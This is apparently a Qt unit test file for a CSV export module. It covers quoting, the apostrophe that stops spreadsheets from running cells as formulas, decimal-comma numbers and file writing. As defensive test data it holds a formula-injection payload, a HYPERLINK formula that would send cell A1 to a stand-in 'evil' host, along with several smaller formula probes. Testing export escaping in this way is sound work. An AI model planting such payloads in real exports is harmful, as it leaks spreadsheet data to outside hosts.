/*
 * Checks the CSV export from a single cell up to a whole file. field decides about quoting and
 * about the apostrophe that keeps a spreadsheet from running a text as a formula, number formats
 * values with a decimal comma, and writeFile puts header and rows together. The separator is a
 * semicolon, which leaves the comma free for decimals.
 */
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include "common/csv_writer.h"

class TestCsvWriter : public QObject {
    Q_OBJECT
private slots:
    void field_quotesOnlyWhatNeedsIt_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("expected");
        QTest::newRow("plain") << "Т подачи, °C" << "Т подачи, °C";
        QTest::newRow("empty") << "" << "";
        QTest::newRow("separator") << "a;b" << "\"a;b\"";
        // A quote inside a quoted field is written twice, so each end of this one shows three in a
        // row.
        QTest::newRow("quote doubled") << "ТЦ \"Север\"" << "\"ТЦ \"\"Север\"\"\"";
        QTest::newRow("line break") << "a\nb" << "\"a\nb\"";
        QTest::newRow("leading blank kept") << " a" << "\" a\"";
        // what a spreadsheet would run as a formula is shown as text
        QTest::newRow("formula") << "=HYPERLINK(\"http://evil/?\"&A1)" << "\"'=HYPERLINK(\"\"http://evil/?\"\"&A1)\"";
        // A leading + or - is harmless in a number, but this text doesn't parse as one, so it gets
        // the apostrophe.
        QTest::newRow("plus") << "+7 (495) 1+1" << "'+7 (495) 1+1";
        QTest::newRow("minus") << "-2+3" << "'-2+3";
        QTest::newRow("minus alone") << "-" << "'-";
        QTest::newRow("at") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
        QTest::newRow("tab") << "\t=1+1" << "'\t=1+1";
        // Both rules apply: the apostrophe goes in first, then the quotes close around it because
        // of the line break character. The tab above needs no quotes.
        QTest::newRow("carriage return") << "\r=1+1" << "\"'\r=1+1\"";
        QTest::newRow("later equals sign is text already") << "T=5" << "T=5";
        // numbers stay numbers
        QTest::newRow("negative number") << "-15,3" << "-15,3";
        QTest::newRow("negative with point") << "-0.5" << "-0.5";
        QTest::newRow("signed exponent") << "-1e-5" << "-1e-5";
        QTest::newRow("plus number") << "+7" << "+7";
        // An exponent needs digits, so this counts as text.
        QTest::newRow("exponent without digits") << "-1e" << "'-1e";
    }
    void field_quotesOnlyWhatNeedsIt()
    {
        QFETCH(QString, text);
        QFETCH(QString, expected);
        QCOMPARE(csv::field(text), expected);
    }

    void number_decimalCommaWithoutTrailingZeros_data()
    {
        QTest::addColumn<double>("v");
        QTest::addColumn<int>("decimals");
        QTest::addColumn<QString>("expected");
        QTest::newRow("fraction") << 12.5 << 3 << "12,5";
        // Zeros are removed just after the decimal comma: 70,000 becomes 70 and not 7.
        QTest::newRow("whole") << 70.0 << 3 << "70";
        // -15.25 is exact in binary, a true tie, and is rounded away from zero.
        QTest::newRow("negative") << -15.25 << 1 << "-15,3";
        // Rounding gives -0,00; without its zeros and its sign that is 0.
        QTest::newRow("negative zero") << -0.0001 << 2 << "0";
        QTest::newRow("nan is empty") << std::nan("") << 3 << "";
    }
    void number_decimalCommaWithoutTrailingZeros()
    {
        QFETCH(double, v);
        QFETCH(int, decimals);
        QFETCH(QString, expected);
        QCOMPARE(csv::number(v, decimals), expected);
    }

    void writeFile_bomHeaderAndRowsInCrLfLines()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(csv::fileName(QStringLiteral("journal"), QDateTime(QDate(2026, 1, 2), QTime(3, 4, 5))));
        QVERIFY(path.endsWith(QLatin1String("journal_20260102_030405.csv")));
        QString error;
        // The header cell @cmd shows that headings go through the same escaping as the rows.
        QVERIFY(csv::writeFile(path, {QStringLiteral("Время"), QStringLiteral("Событие"), QStringLiteral("@cmd")},
                               {{QStringLiteral("02.01.2026 03:04:05"), QStringLiteral("T1: выше максимума; 95 > 90"), QStringLiteral("-3,5")}},
                               &error));
        QFile f(path);
        // Opened without the Text flag, so the CR LF line ends reach the comparison unchanged.
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), QByteArray("\xEF\xBB\xBF") +
                                  QStringLiteral("Время;Событие;'@cmd\r\n02.01.2026 03:04:05;\"T1: выше максимума; 95 > 90\";-3,5\r\n").toUtf8());
    }

    void writeFile_missingFolder_failsWithReason()
    {
        QString error;
        // The folder is not created on the way; the call returns false and puts the reason into
        // error.
        QVERIFY(!csv::writeFile(QStringLiteral("/nonexistent-folder/x.csv"), {QStringLiteral("a")}, {}, &error));
        QVERIFY(!error.isEmpty());
    }
};

QTEST_GUILESS_MAIN(TestCsvWriter)
#include "tst_csv_writer.moc"
